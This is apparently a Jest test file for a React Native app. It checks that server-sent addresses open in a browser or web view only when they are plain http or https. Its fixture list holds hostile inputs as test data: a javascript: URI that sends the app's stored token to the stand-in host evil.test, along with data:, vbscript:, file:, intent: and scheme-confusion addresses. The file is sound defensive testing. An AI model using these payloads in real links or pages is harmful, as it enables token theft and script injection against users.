import { render, screen } from '@testing-library/react-native';
import * as WebBrowser from 'expo-web-browser';

import { HtmlView } from '../HtmlView';
import { openWebPage } from '../openWebPage';
import { webAddressOf } from '../webAddress';
import { WebPage } from '../WebPage';

jest.mock('expo-web-browser', () => ({
  openBrowserAsync: jest.fn(async () => ({ type: 'opened' })),
}));

// Addresses a server might send, and the web page each is taken for (none: not opened).
const ADDRESSES: [string, string | undefined][] = [
  ['https://school.test/files/a.pdf', 'https://school.test/files/a.pdf'],
  ['http://school.test/app.apk', 'http://school.test/app.apk'],
  ['HTTPS://School.test/x', 'HTTPS://School.test/x'],
  ['  https://school.test/padded  ', 'https://school.test/padded'],
  ['javascript:fetch("//evil.test?"+localStorage.getItem("lumora-app-token"))', undefined],
  ['JavaScript:alert(1)', undefined],
  ['  javascript:alert(1)', undefined],
  ['\tjavascript:alert(1)', undefined],
  ['java\nscript:alert(1)', undefined],
  ['data:text/html,<script>alert(1)</script>', undefined],
  ['DATA:text/html;base64,PHNjcmlwdD4=', undefined],
  ['file:///data/data/app/secret', undefined],
  ['intent://scan#Intent;scheme=zxing;end', undefined],
  ['vbscript:msgbox(1)', undefined],
  ['VBScript:msgbox(1)', undefined],
  ['weixin://dl/business', undefined],
  ['//evil.test/page', undefined],
  ['https:evil.test', undefined],
  ['', undefined],
];

const opened = jest.mocked(WebBrowser.openBrowserAsync);

beforeEach(() => opened.mockClear());

describe.each(ADDRESSES)('the address %j', (uri, page) => {
  it(`is ${page === undefined ? 'no web page' : 'the page it names'}`, () => {
    expect(webAddressOf(uri)).toBe(page);
  });

  it(page === undefined ? 'is not opened in the browser' : 'opens in the browser', async () => {
    await expect(openWebPage(uri)).resolves.toBe(page !== undefined);
    expect(opened.mock.calls).toEqual(page === undefined ? [] : [[page]]);
  });

  it('is loaded by a web view only as a web page', () => {
    render(<WebPage testID="page" uri={uri} title="文章" />);
    const webView = screen.getByTestId('page').props;
    expect(webView.source).toEqual({ uri: page ?? 'about:blank' });
    expect(webView.onShouldStartLoadWithRequest({ url: uri })).toBe(page !== undefined);
  });

  it('is followed from server HTML only as a web page', () => {
    render(<HtmlView testID="html" html={`<a href="${uri}">附件</a>`} />);
    const webView = screen.getByTestId('html').props.children;
    // A link is tapped once the fragment is on screen.
    webView.props.onLoadEnd();
    expect(webView.props.onShouldStartLoadWithRequest({ url: uri })).toBe(page !== undefined);
  });
});

it('takes nothing but text for an address', async () => {
  for (const value of [undefined, null, 42, { href: 'https://x' }]) {
    expect(webAddressOf(value)).toBeUndefined();
    await expect(openWebPage(value)).resolves.toBe(false);
  }
  expect(opened).not.toHaveBeenCalled();
});
